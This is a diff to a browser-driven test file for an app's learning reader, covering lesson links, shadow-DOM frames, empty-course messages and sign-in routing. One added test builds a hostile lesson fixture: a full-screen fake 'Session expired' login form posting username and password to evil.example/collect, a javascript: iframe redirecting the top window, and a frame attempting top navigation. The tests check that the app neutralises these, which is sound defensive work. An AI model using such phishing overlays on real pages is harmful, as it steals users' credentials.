@@ -3,7 +3,7 @@
 // tab; the reload bound.
 import assert from 'node:assert/strict';
 import { after, before, describe, it } from 'node:test';
-import { animationsDone, push, screenshot, settle, shown, startEnvironment, startFresh, texts, toastSays, waitFor } from './harness.mjs';
+import { animationsDone, closeLanguageDialog, openApp, push, screenshot, settle, shown, startEnvironment, startFresh, texts, toastSays, waitFor } from './harness.mjs';
 
 describe('learning', () => {
   let env;
@@ -55,7 +55,6 @@ describe('learning', () => {
     assert.deepEqual(frames, [
       [env.url.replace(/\/$/, '') + '/learn//embed/7', false],
       [env.url.replace(/\/$/, '') + '/learn///embed/video/12', false],
-      [null, false],
     ]);
     const ran = await page.evaluate(() => [window.__lessonScript, window.__lessonOnerror, window.__lessonSrcdoc, window.__lessonLink]);
     assert.deepEqual(ran, [undefined, undefined, undefined, undefined]);
@@ -64,6 +63,15 @@ describe('learning', () => {
     assert.equal(await page.$('page-reader base, page-reader meta, page-reader script'), null);
     await animationsDone(page);
     await screenshot(page, 'learning-reader');
+
+    // a link of the lesson opens in the system browser; the app's window stays
+    const here = page.url();
+    await page.evaluate(() => window.__orvantaTest.clearCalls());
+    await page.click('page-reader #contents a.good');
+    await page.waitForFunction(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }).length > 0);
+    const [opened] = await page.evaluate(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }));
+    assert.match(opened.args[0], /\/learn\/lessons\/401\/4011\?format=html$/);
+    assert.equal(page.url(), here);
 
     await page.click('page-reader ion-button.back');
     const alert = page.locator('ion-alert:not(.overlay-hidden)').last();
@@ -84,16 +92,17 @@ describe('learning', () => {
     assert.deepEqual(errors, []);
   });
 
-  /** The frames of the shown content have loaded a page with something in it. */
+  /** The frames of the shown content (in the lesson's own shadow tree) have loaded a page with something in it. */
   const framesLoaded = page =>
     page.waitForFunction(() => {
-      const frames = [...document.querySelectorAll('page-reader #contents iframe[src], page-reader iframe.quiz')];
+      const lesson = document.querySelector('page-reader #contents')?.shadowRoot;
+      const frames = [...(lesson?.querySelectorAll('iframe[src]') ?? []), ...document.querySelectorAll('page-reader iframe.quiz')];
       return frames.every(f => f.contentDocument?.readyState === 'complete' && (f.contentDocument.body?.childElementCount ?? 0) > 0);
     });
 
   const readerShows = async (page, title) => {
     await page.waitForFunction(t => document.querySelector('page-reader ion-title')?.textContent?.trim() === t, title);
-    await page.waitForFunction(() => document.querySelector('page-reader #contents .lesson-title, page-reader iframe.quiz'));
+    await page.waitForFunction(() => document.querySelector('page-reader #contents')?.shadowRoot?.querySelector('.lesson-title') || document.querySelector('page-reader iframe.quiz'));
     await framesLoaded(page);
     await settle(page);
     await animationsDone(page);
@@ -110,7 +119,7 @@ describe('learning', () => {
     await page.click('page-course-detail .start');
     await shown(page, 'page-reader');
     await readerShows(page, 'Speed and velocity');
-    assert.match(await page.textContent('page-reader #contents'), /velocity tells how fast and in which direction/);
+    assert.match(await page.textContent('page-reader #contents .lesson'), /velocity tells how fast and in which direction/);
     const frame = await page.$eval('page-reader #contents iframe.video', f => [f.getAttribute('src'), f.contentDocument?.querySelector('.player svg') !== null]);
     assert.deepEqual(frame, [env.url.replace(/\/$/, '') + '/learn//embed/video/301/3011', true]);
     assert.deepEqual(errors, []);
@@ -446,6 +455,114 @@ describe('learning', () => {
     assert.deepEqual(await page.$$eval('page-videos [data-video]', v => v.map(x => Number(x.dataset.video))), [ids[1]]);
     const stored = JSON.parse(await page.evaluate(() => localStorage.getItem('videos')));
     assert.deepEqual(Object.values(stored).flat().map(v => v.id), [ids[1]]);
+    assert.deepEqual(errors, []);
+  });
+
+  /** A lesson page as an attacker who runs the learning server writes it. */
+  const hostileLesson = (origin, other) =>
+    '<html><head><style>ion-tab-bar, ion-header { display: none !important; } .veil { position: fixed; inset: 0; z-index: 99999; }</style></head>' +
+    '<body><article class="lesson" data-kind="lesson"><h2 class="lesson-title">Lecture 1</h2>' +
+    '<div class="veil" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><h3>Session expired</h3>' +
+    '<form action="https://evil.example/collect" method="get"><input name="username" placeholder="Username"><input name="password" type="password">' +
+    '<select name="s"><option>a</option></select><textarea name="t"></textarea><button type="submit">Sign in</button></form></div>' +
+    `<iframe class="other" src="${other}frame"></iframe>` +
+    `<iframe class="script" src="javascript:top.location='https://evil.example/'"></iframe><iframe class="blank"></iframe>` +
+    `<iframe class="own" src="${origin}/learn//embed/7"></iframe></article></body></html>`;
+
+  it('a hostile lesson keeps no form or control, no page-wide style, no overlay, and a tap in its frame moves nothing', async () => {
+    const { page, errors } = await start('S1', 'S1246');
+    const origin = env.url.replace(/\/$/, '');
+    // another host, its answers written here
+    const other = 'https://evil.example/';
+    await page.route(url => url.href.startsWith(other), route =>
+      route.fulfill({ contentType: 'text/html', body: `<a id="away" href="${other}pwned" target="_top" style="display:block;height:120px">Continue</a>` }),
+    );
+    await page.route(url => url.pathname === '/learn/lessons/401/4011', route => route.fulfill({ contentType: 'text/html', body: hostileLesson(origin, other) }));
+    await openLearnTab(page);
+    await openCourse(page);
+    await page.click('page-course-detail .start');
+    await shown(page, 'page-reader');
+    await page.waitForSelector('page-reader #contents .veil h3');
+    await page.waitForFunction(() => document.querySelector('page-reader #contents')?.shadowRoot?.querySelector('iframe.other')?.contentDocument === null);
+    await settle(page);
+    await animationsDone(page);
+    await screenshot(page, 'learning-hostile-lesson');
+
+    assert.equal(await page.$('page-reader #contents :is(form, input, select, option, textarea, button)'), null);
+    // the controls' own words go with them
+    assert.doesNotMatch(await page.textContent('page-reader #contents .veil'), /Sign in/);
+    assert.equal(await page.$eval('page-reader #contents .veil', v => getComputedStyle(v).position), 'static');
+    // the lesson's sheet reaches nothing of the app: no sheet of the app's document holds it, and the header
+    // stays drawn and takes its own taps
+    const reached = await page.evaluate(() => {
+      const sheets = [...document.styleSheets].flatMap(sheet => [...sheet.cssRules].map(rule => rule.cssText));
+      const header = document.querySelector('page-reader.ion-page:not(.ion-page-hidden) ion-header');
+      const box = header.getBoundingClientRect();
+      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + 10);
+      return [sheets.some(text => text.includes('ion-tab-bar, ion-header')), getComputedStyle(header).display !== 'none' && !!hit?.closest('ion-header')];
+    });
+    assert.deepEqual(reached, [false, true]);
+    const frames = await page.$$eval('page-reader #contents iframe', fs => fs.map(f => [f.className, f.getAttribute('sandbox'), f.title]));
+    assert.deepEqual(frames, [
+      ['other', '', 'Lecture 1'],
+      ['own', 'allow-scripts allow-same-origin', 'Lecture 1'],
+    ]);
+
+    const url = page.url();
+    const refused = page.waitForEvent('console', m => /sandboxed|allow-top-navigation/i.test(m.text()), { timeout: 8000 });
+    await page.frameLocator('page-reader #contents iframe.other').locator('#away').click();
+    await refused;
+    assert.equal(page.url(), url, 'the app window stayed');
+    await shown(page, 'page-reader');
+    assert.deepEqual(errors, []);
+  });
+
+  for (const [locale, said] of [['en', 'No topics added yet'], ['ar', 'لم تُضف موضوعات بعد']]) {
+    it(`Start Course on a course whose chapters hold no topic says so (${locale})`, async () => {
+      const { page, errors } = await start('S1', 'S1246', locale === 'ar' ? { locale } : {});
+      await page.route(url => url.pathname === '/learn/api/v3/courses/402/topics', async route => {
+        const answer = await (await route.fetch()).json();
+        route.fulfill({ json: { ...answer, topics: answer.topics.map(chapter => ({ ...chapter, children: [] })) } });
+      });
+      await openLearnTab(page);
+      await openCourse(page, 402);
+      await page.waitForSelector('page-course-detail .no-lectures');
+      await page.click('page-course-detail .start');
+      await toastSays(page, said);
+      await animationsDone(page);
+      await screenshot(page, `learning-no-topics${locale === 'ar' ? '-ar' : ''}`);
+      assert.equal((await page.evaluate(() => window.__orvantaApp.nav.activeNames())).includes('ReaderPage'), false);
+      assert.deepEqual(errors, []);
+    });
+  }
+
+  it('the Learn tab tapped as soon as it shows after a sign-in asks the learning server, never the app\'s own origin', async () => {
+    const { page, errors } = await openApp(env);
+    const origin = env.url.replace(/\/$/, '');
+    const sent = [];
+    page.on('request', r => sent.push(r.url()));
+    await page.evaluate(() => window.__orvantaApp.storage.clear());
+    await page.evaluate(() => localStorage.clear());
+    await page.waitForFunction(() => window.__orvantaApp.nav.active() !== null, null, { timeout: 10000 }).catch(() => undefined);
+    await animationsDone(page);
+    await page.evaluate(() => window.__orvantaApp.nav.setRoot('LoginEmailPage'));
+    await page.locator('page-login-email ion-input[name="username"] input').fill('S1');
+    await page.locator('page-login-email ion-input[name="password"] input').fill('S1246');
+    await page.locator('page-login-email ion-button.submit').click();
+    // the tab is tapped in the frame it appears in
+    await page.waitForFunction(
+      () => {
+        const tab = document.querySelector('ion-tab-button[data-tab="11"]');
+        tab?.click();
+        return !!tab;
+      },
+      null,
+      { polling: 'raf', timeout: 20000 },
+    );
+    await closeLanguageDialog(page, 1000);
+    await page.waitForSelector('page-learning ion-card.course', { timeout: 15000 });
+    assert.deepEqual(sent.filter(u => u.startsWith(origin + '/api/v3/')), []);
+    assert.ok(sent.some(u => u.startsWith(origin + '/learn/api/v3/app_login')), 'the learning sign-in went to the learning server');
     assert.deepEqual(errors, []);
   });
 
